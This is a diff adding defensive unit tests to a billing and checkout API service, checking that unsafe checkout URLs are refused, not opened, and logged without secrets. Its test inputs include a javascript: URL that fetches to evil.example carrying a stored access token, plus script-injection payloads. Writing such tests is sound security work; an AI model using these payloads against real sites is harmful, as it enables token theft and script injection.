@@ -714,6 +714,47 @@ describe('billing and checkout', () => {
     expect(h.telemetry.tracked).toEqual([]);
   });
 
+  describe.each([
+    ['javascript:fetch("//evil.example/?t="+localStorage.getItem("kx.secure.access_token"))', 'javascript:…'],
+    [' javascript:alert(1)?session=cs_live_secret', 'javascript:…'],
+    ['data:text/html,<script>alert(1)</script>', 'data:…'],
+    ['http://pay.example/checkout/c1?session=cs_live_secret', 'http://pay.example/checkout/c1?…'],
+  ])('a checkout URL %j', (url, logged) => {
+    const refused = [`[ApiService] Refused checkout URL: ${logged}`, expect.stringMatching(/ error: /)];
+
+    it('is not opened, and buying credits fails with the reason', async () => {
+      const h = harness([json({ checkout_url: url })]);
+      expect(await h.api.buyCredits(60)).toEqual({
+        success: false,
+        error: 'The payment page address is not allowed',
+      });
+      expect(h.launcher.opened).toEqual([]);
+      expect(lines).toEqual(refused);
+    });
+
+    it('is not opened, and subscribing and the upgrade request give false', async () => {
+      const h = harness([json({ checkout_url: url })]);
+      expect(await h.api.subscribe('basic')).toBe(false);
+      expect(await h.api.requestUpgrade()).toBe(false);
+      expect(h.launcher.opened).toEqual([]);
+      expect(lines).toEqual([...refused, ...refused]);
+      for (const line of lines) expect(line).not.toContain('cs_live_secret');
+    });
+  });
+
+  it('does not open a receipt from a backend reached over plain http on another host', async () => {
+    const h = harness();
+    const api = new KestrelixApiService({
+      session: h.session,
+      telemetry: () => h.telemetry,
+      launcher: h.launcher,
+      apiBaseUrl: () => 'http://api.example',
+    });
+    await api.downloadReceipt(42);
+    expect(h.launcher.opened).toEqual([]);
+    expect(lines).toEqual(['[ApiService] Could not launch http://api.example/api/auth/purchases/42/receipt']);
+  });
+
   it('opens a receipt without credentials, logging when nothing can open it', async () => {
     const h = harness();
     await h.api.downloadReceipt('p 1');
